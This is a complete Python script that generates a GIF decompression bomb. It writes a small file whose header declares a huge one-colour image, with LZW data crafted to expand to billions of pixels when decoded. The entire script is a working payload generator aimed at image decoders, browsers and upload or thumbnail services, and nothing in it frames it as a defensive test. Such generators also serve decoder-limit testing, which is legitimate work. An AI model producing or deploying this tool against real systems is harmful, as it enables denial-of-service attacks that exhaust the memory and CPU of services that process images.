#!/usr/bin/env python3
"""Writes a GIF that declares a huge image of one colour: WIDTH x HEIGHT
pixels of index 0, LZW-coded the way an ordinary encoder codes a flat image
(the strings grow by one pixel a code until the table is full, then a clear
code), so a few MB declare billions of pixels.

usage: make_gif_bomb.py WIDTH HEIGHT OUT [--interlaced]
"""
import sys

MIN_CODE_SIZE = 2
CLEAR, END = 4, 5


class Codes:
    """Packs codes least significant bit first, at the width the decoder
    then reads: it widens when its next free code reaches 2 to the power of
    the width."""

    def __init__(self):
        self.out = bytearray()
        self.bits = 0
        self.count = 0
        self.clear()

    def put(self, code):
        self.bits |= code << self.count
        self.count += self.width
        while self.count >= 8:
            self.out.append(self.bits & 0xFF)
            self.bits >>= 8
            self.count -= 8

    def clear(self):
        if hasattr(self, "width"):
            self.put(CLEAR)
        self.width = MIN_CODE_SIZE + 1
        self.next = None  # no entry is added for the first code

    def string(self, code):
        self.put(code)
        if self.next is None:
            self.next = 6
        elif self.next < 4096:
            self.next += 1
        if self.next >= (1 << self.width) and self.width < 12:
            self.width += 1

    def finish(self):
        self.put(END)
        if self.count:
            self.out.append(self.bits & 0xFF)
        return bytes(self.out)


def image_data(pixels):
    """The LZW bytes for `pixels` pixels of index 0: after each clear code
    the strings are 1, 2, 3, ... pixels long (codes 0, 6, 7, ...) until the
    table is full."""
    codes = Codes()
    codes.put(CLEAR)
    left = pixels
    while left > 0:
        codes.string(0)
        left -= 1
        length = 2
        while left > 0 and codes.next < 4096:
            # Code 4 + n holds n pixels; the last string may be shorter.
            take = min(length, left)
            codes.string(4 + take if take > 1 else 0)
            left -= take
            length += 1
        if left > 0:
            codes.clear()
    return codes.finish()


def main():
    width, height, path = int(sys.argv[1]), int(sys.argv[2]), sys.argv[3]
    interlaced = "--interlaced" in sys.argv[4:]
    data = image_data(width * height)
    out = bytearray(b"GIF89a")
    out += width.to_bytes(2, "little") + height.to_bytes(2, "little")
    out += bytes([0x80 | (MIN_CODE_SIZE - 1), 0, 0])  # global table of 4 colours
    out += bytes([0x20, 0x60, 0xA0] + [0] * 9)
    out += b"\x2C" + bytes(4) + width.to_bytes(2, "little") + height.to_bytes(2, "little")
    out += bytes([0x40 if interlaced else 0])
    out.append(MIN_CODE_SIZE)
    for at in range(0, len(data), 255):
        block = data[at:at + 255]
        out.append(len(block))
        out += block
    out += b"\x00\x3B"
    with open(path, "wb") as f:
        f.write(out)


main()
